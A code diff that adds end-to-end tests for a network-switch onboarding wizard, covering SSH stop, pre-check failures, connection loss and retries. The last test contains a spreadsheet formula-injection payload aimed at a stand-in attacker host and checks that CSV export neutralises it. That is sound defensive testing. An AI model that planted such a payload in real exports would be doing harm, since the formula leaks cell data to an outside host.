@@ -1,19 +1,26 @@
 // The SSH and pre-check steps over the real service, simulated switches on their own loopback addresses and the
 // fake cloud: the happy road to "Ready for onboarding", the failures with their texts, stop, retries and exports.
 import { afterEach, describe, expect, it } from 'vitest';
-import { MODEL, SERIAL } from '../switch/fixtures/checks';
+import { FAILING_CONFIGS, MODEL, NPE_REJECTS, SERIAL } from '../switch/fixtures/checks';
+import { runningConfigPatterns } from '../switch/fixtures/runningConfig';
 import { startSimSwitch, type SimSwitch, type SimSwitchOptions } from '../switch/simSwitch';
-import { pageHarness } from './harness';
+import type { WebSocketRoute } from 'playwright-core';
+import { pageHarness, type TPageRun } from './harness';
 import {
   address,
   allFinished,
+  chooseOrganization,
   expectNoSecretsBeyondPing,
   footer,
+  openWizard,
   row,
   settled,
+  statusOf,
   statusText,
   toSshStep,
   toolbarText,
+  typeAddresses,
+  typeCredentials,
 } from './pages1-flow';
 
 const h = pageHarness();
@@ -135,6 +142,8 @@ async function download(page: import('playwright-core').Page, fileName: string):
   return Buffer.concat(chunks).toString('utf8');
 }
 
+const CONNECTION_LOST =
+  'The connection to the local service was lost before this device finished. Please try again.';
 const AUTH_FAILED = 'Authentication failed: Confirm your username and password are correct then try again.';
 const BAD_ENABLE = 'Bad enable password.';
 const PRIVILEGE = 'Access denied: Users must have privilege-15 access to complete onboarding.';
@@ -208,4 +217,219 @@ describe('SSH failures', () => {
       expect(await footer(page).tertiary.count()).toBe(0);
     },
   );
+});
+
+describe('a stop during the SSH log-in', () => {
+  it('asks first, then sends one disconnect naming every switch not connected and shows the step checked', async () => {
+    const [quick, slow] = await switchesAt(30, [{}, { replyDelayMs: 1500 }]);
+    const run = await toSshStep(h, [quick, slow]);
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await page.waitForFunction(
+      () => document.querySelector('.device-check-table .device-status[data-state="SUCCESS"]') !== null,
+    );
+    await page.getByRole('button', { name: 'Stop SSH authentication' }).click();
+    const dialog = page.locator('.ant-modal', { hasText: 'Stop SSH authentication?' });
+    await dialog.waitFor();
+    await settled(page);
+    await h.shot(run, 'ssh-stop-dialog');
+    // Dismiss only closes it.
+    await dialog.getByRole('button', { name: 'Dismiss' }).click();
+    await dialog.waitFor({ state: 'hidden' });
+    expect(run.frames.sent('device/disconnect')).toHaveLength(0);
+    await page.getByRole('button', { name: 'Stop SSH authentication' }).click();
+    await dialog.getByRole('button', { name: 'Stop SSH authentication' }).click();
+    const [ids] = (await run.waitForFrame('sent', 'device/disconnect')).args as [string[]];
+    await dialog.waitFor({ state: 'hidden' });
+    const slowId = (run.frames.sent('device/ping') as [{ id: string; ip: string }][]).find(
+      ([p]) => p.ip === slow.host,
+    )![0].id;
+    expect(ids).toEqual([slowId]);
+    // Checked: no Start and no Stop; the waiting switch ends when the service answers for it.
+    expect(await page.getByRole('button', { name: /SSH authentication/ }).count()).toBe(0);
+    // The service closes the sessions it holds; a log-in still under way ends as the switch answers it.
+    await allFinished(page);
+    expect(['ERROR', 'SUCCESS']).toContain(await statusOf(page, address(slow)).getAttribute('data-state'));
+    expect(await page.getByRole('button', { name: /SSH authentication/ }).count()).toBe(0);
+    await settled(page);
+    await h.shot(run, 'ssh-stopped');
+    expect(run.frames.sent('device/disconnect')).toHaveLength(1);
+  });
+});
+
+describe('pre-check failures', () => {
+  it('show the eligibility and configuration reasons, track them, export them and continue with the rest', async () => {
+    const [good, npe, vtyFull] = await switchesAt(40, [
+      {},
+      { commands: { 'show crypto entropy status': NPE_REJECTS } },
+      { patterns: runningConfigPatterns(FAILING_CONFIGS.vtyFull) },
+    ]);
+    const run = await toSshStep(h, [good, npe, vtyFull]);
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await allFinished(page);
+    await footer(page).primary.click();
+    await page.getByRole('heading', { name: 'Pre-check configurations' }).waitFor();
+    await page.getByRole('button', { name: 'Start pre-check' }).click();
+    await allFinished(page);
+    await settled(page);
+    await h.shot(run, 'precheck-failures');
+    const ids = Object.fromEntries(
+      (run.frames.sent('device/ping') as [{ id: string; ip: string }][]).map(([p]) => [p.ip, p.id]),
+    );
+    const npeText = 'NPE (No Payload Encryption) images are not supported.';
+    const vtyText = await statusText(page, address(vtyFull));
+    expect(await statusText(page, address(good))).toBe('Ready for onboarding');
+    expect(await statusText(page, address(npe))).toBe(npeText);
+    expect(vtyText).toMatch(/^ERROR: Device VTY does not have any empty slots\./);
+    // Configuration was asked only of the switches found eligible.
+    expect(
+      run.frames
+        .sent('device/config')
+        .map(([p]) => (p as { id: string }).id)
+        .sort(),
+    ).toEqual([ids[good.host], ids[vtyFull.host]].sort());
+    const events = run.callsTo('telemetry.trackEvent').filter(([c]) => String(c).startsWith('precheck-'));
+    expect(events).toContainEqual(['precheck-elg', ids[npe.host], npeText, null, null]);
+    expect(events).toContainEqual(['precheck-cfg', ids[vtyFull.host], vtyText, null, null]);
+    expect(events).toContainEqual(['precheck-cfg', ids[good.host], 'SUCCESS', null, null]);
+
+    const csv = await download(page, 'pre-check-errors.csv');
+    expectCsv(csv, [
+      [npe.host, String(npe.port), `Device is not eligible for onboarding: ${npeText}`],
+      [vtyFull.host, String(vtyFull.port), vtyText],
+    ]);
+    expect(await footer(page).primary.innerText()).toBe('Continue');
+    await footer(page).primary.click();
+    const dialog = page.locator('.ant-modal', { hasText: 'Continue with successful devices?' });
+    await dialog.getByText('Some Kelvarin devices failed the pre-check. Retry').waitFor();
+    await settled(page);
+    await h.shot(run, 'precheck-continue-dialog');
+    await dialog.getByRole('button', { name: 'Continue' }).click();
+    await page.locator('.wizard .fxk-stepper-step-active', { hasText: 'Network Assignment' }).waitFor();
+  });
+
+  it('a row retry after a failed eligibility runs the eligibility checks again, never the configuration alone', async () => {
+    const [sw] = await switchesAt(50, [{}]);
+    const run = await toSshStep(h, [sw]);
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await allFinished(page);
+    await footer(page).primary.click();
+    await page.getByRole('button', { name: 'Start pre-check' }).click();
+    await allFinished(page);
+    expect(await statusText(page, address(sw))).toBe('Ready for onboarding');
+    // On to the network step and back: the switch has passed its configuration checks once.
+    await footer(page).primary.click();
+    await page.locator('.wizard .fxk-stepper-step-active', { hasText: 'Network Assignment' }).waitFor();
+    await footer(page).back.click();
+    await page.getByRole('button', { name: 'Start pre-check' }).waitFor();
+    // Now the cloud refuses the switch: eligibility fails.
+    h.cloud.on('import', {
+      status: 400,
+      body: [{ status: 'FAILURE', message: 'Device is claimed', udi: '' }],
+    });
+    await page.getByRole('button', { name: 'Start pre-check' }).click();
+    await allFinished(page);
+    expect(await statusOf(page, address(sw)).getAttribute('data-state')).toBe('ERROR');
+    expect(run.frames.received('device/precheck/status').at(-1)).toMatchObject([{ result: 'failed' }]);
+    const before = {
+      precheck: run.frames.sent('device/precheck').length,
+      config: run.frames.sent('device/config').length,
+    };
+    await row(page, address(sw)).getByText('Retry', { exact: true }).click();
+    await page.waitForFunction(() =>
+      document.querySelector('.device-check-table .device-status-text')?.textContent?.includes('2 errors'),
+    );
+    await page.waitForTimeout(300);
+    expect(run.frames.sent('device/precheck').length).toBe(before.precheck + 1);
+    expect(run.frames.sent('device/config').length).toBe(before.config);
+    expect(await statusText(page, address(sw))).toBe(`2 errors: review requirements`);
+    expect(await footer(page).primary.isDisabled()).toBe(true);
+  });
+});
+
+type TRelay = { dropPage(): Promise<void>; rewrite?: (frame: string) => string };
+
+/** Carries the page's websocket to the service through the test, which can rewrite answers or cut the line. */
+async function relayWebsocket(run: TPageRun, relay: Partial<TRelay> = {}): Promise<TRelay> {
+  const open: WebSocketRoute[] = [];
+  await run.page.routeWebSocket(/^ws:\/\/127\.0\.0\.1:\d+\//, (ws) => {
+    const server = ws.connectToServer();
+    open.push(ws);
+    ws.onMessage((message) => server.send(message));
+    server.onMessage((message) =>
+      ws.send(typeof message === 'string' && relay.rewrite ? relay.rewrite(message) : message),
+    );
+  });
+  // The page made its connection when it loaded; load it again so the connection goes through the relay.
+  await run.page.reload();
+  await run.page.locator('.organization-table .ant-table-row').first().waitFor();
+  return Object.assign(relay, {
+    async dropPage() {
+      await Promise.all(
+        open
+          .splice(0)
+          .map((ws) => ws.close({ code: 1006 as number, reason: 'dropped' }).catch(() => ws.close())),
+      );
+    },
+  }) as TRelay;
+}
+
+describe('the connection to the local service', () => {
+  it('lost while switches wait, fails them with the reason; they can be retried once it is back', async () => {
+    const [quick, slow] = await switchesAt(60, [{}, { replyDelayMs: 700 }]);
+    const run = await openWizard(h);
+    const relay = await relayWebsocket(run);
+    await chooseOrganization(run);
+    await typeAddresses(run.page, [address(quick), address(slow)]);
+    await typeCredentials(run.page);
+    await footer(run.page).primary.click();
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await page.waitForFunction(
+      () => document.querySelector('.device-check-table .device-status[data-state="SUCCESS"]') !== null,
+    );
+    await relay.dropPage();
+    await allFinished(page);
+    expect(await statusText(page, address(slow))).toBe(CONNECTION_LOST);
+    expect(await statusText(page, address(quick))).toBe('Succesful SSH connection');
+    await settled(page);
+    await h.shot(run, 'ssh-connection-lost');
+    // The page's client connects again by itself; the retry then goes through.
+    await row(page, address(slow)).getByText('Retry', { exact: true }).click();
+    await page.waitForFunction(
+      () =>
+        document.querySelectorAll('.device-check-table .device-status[data-state="SUCCESS"]').length === 2,
+      null,
+      { timeout: 20_000 },
+    );
+    expect(await footer(page).primary.innerText()).toBe('Next');
+  });
+
+  it('an error text a spreadsheet would run as a formula is shown as text and exported neutralised', async () => {
+    const { closedPort } = await import('../switch/simSwitch');
+    const [good] = await switchesAt(70, [{}]);
+    const refused = { host: '127.0.0.71', port: await closedPort('127.0.0.71') };
+    const formula = '=HYPERLINK("http://attacker.invalid/?"&A1,"Click")';
+    const run = await openWizard(h);
+    // The failure's own message reaches the page as the service got it; here it is one a spreadsheet would run.
+    await relayWebsocket(run, {
+      rewrite: (frame) =>
+        frame.startsWith('42["device/ping/error"')
+          ? frame.replace(/"status":"[^"]*"/, `"status":${JSON.stringify(formula)}`)
+          : frame,
+    });
+    await chooseOrganization(run);
+    await typeAddresses(run.page, [address(good), address(refused)]);
+    await typeCredentials(run.page);
+    await footer(run.page).primary.click();
+    const { page } = run;
+    await page.getByRole('button', { name: 'Start SSH authentication' }).click();
+    await allFinished(page);
+    expect(await statusText(page, address(refused))).toBe(formula);
+    const csv = await download(page, 'ssh-auth-errors.csv');
+    expectCsv(csv, [[refused.host, String(refused.port), `'${formula}`]]);
+    expect(csv).toContain(`"'=HYPERLINK(""http://attacker.invalid/?""&A1,""Click"")"`);
+  });
 });
